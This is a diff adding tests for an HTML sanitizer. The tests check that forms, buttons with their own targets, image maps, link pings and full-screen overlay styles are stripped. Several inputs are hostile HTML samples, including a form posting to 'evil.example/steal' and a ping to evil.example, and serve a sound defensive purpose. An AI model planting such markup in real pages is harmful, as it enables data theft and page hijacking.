@@ -64,3 +64,64 @@ describe('sanitizeHtml', () => {
     expect(await sanitizeHtml('')).toBe('');
   });
 });
+
+describe('platform HTML cannot take the page or the screen', () => {
+  const controls =
+    'form, input, button, select, option, textarea, fieldset, output, datalist, area, map, style';
+  it.each<[string, string]>([
+    [
+      'a form posting elsewhere',
+      '<form action="https://evil.example/steal" method="post"><input name="q"><button>提交</button></form>',
+    ],
+    ['an action-less form', '<form><input name="q" value="x"><button type="submit">刷新</button></form>'],
+    ['a lone input', '<input name="q" autofocus>'],
+    ['a button with its own target', '<button formaction="https://evil.example/b" form="f">去</button>'],
+    [
+      'a select and a text area',
+      '<select name="s"><option>1</option></select><textarea name="t">x</textarea>',
+    ],
+    [
+      'controls in a fieldset',
+      '<fieldset><legend>表</legend><output>1</output><datalist id="d"></datalist></fieldset>',
+    ],
+    [
+      'an image map',
+      '<map name="m"><area href="https://evil.example/a" shape="rect" coords="0,0,99,99"></map>',
+    ],
+    ['a style sheet', '<style>body{display:none}</style><p>正文</p>'],
+    ['a style sheet in SVG', '<svg><style>*{position:fixed}</style><rect width="9" height="9"></rect></svg>'],
+  ])('%s leaves no control, map or sheet', async (_name, html) => {
+    const box = parse(await sanitizeHtml(html));
+    expect(box.querySelectorAll(controls)).toHaveLength(0);
+    expect(box.innerHTML).not.toMatch(/evil\.example|formaction|action=|autofocus/);
+  });
+
+  it.each<[string, string, string]>([
+    ['position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;color:red', '', '10'],
+    ['position: STICKY !important; top: 0', '', ''],
+    ['position:-webkit-sticky', '', ''],
+    ['inset:0;position:fixed', '', ''],
+    ['position:relative;z-index:5', 'relative', '5'],
+    ['position:absolute;z-index:-2', 'absolute', '-2'],
+    ['z-index: calc(99999)', '', ''],
+    ['z-index: auto', '', 'auto'],
+  ])('style %j keeps position %j and z-index %j', async (style, position, zIndex) => {
+    const el = parse(await sanitizeHtml(`<div style="${style}">块</div>`)).querySelector('div')!;
+    expect([el.style.position, el.style.zIndex]).toEqual([position, zIndex]);
+    expect(el.textContent).toBe('块');
+  });
+
+  it('keeps other styles, and drops the map of a picture and pings of a link', async () => {
+    const box = parse(
+      await sanitizeHtml(
+        '<p style="color: red; position: fixed">字</p><img src="https://p.example/1.png" usemap="#m">' +
+          '<a href="https://a.example/" ping="https://evil.example/p" target="_top">链</a><div popover>弹</div>',
+      ),
+    );
+    expect(box.querySelector('p')!.getAttribute('style')).toBe('color: red;');
+    expect(box.querySelector('img')!.hasAttribute('usemap')).toBe(false);
+    const a = box.querySelector('a')!;
+    expect([a.getAttribute('href'), a.hasAttribute('ping')]).toEqual(['https://a.example/', false]);
+    expect(box.querySelector('[popover]')).toBeNull();
+  });
+});
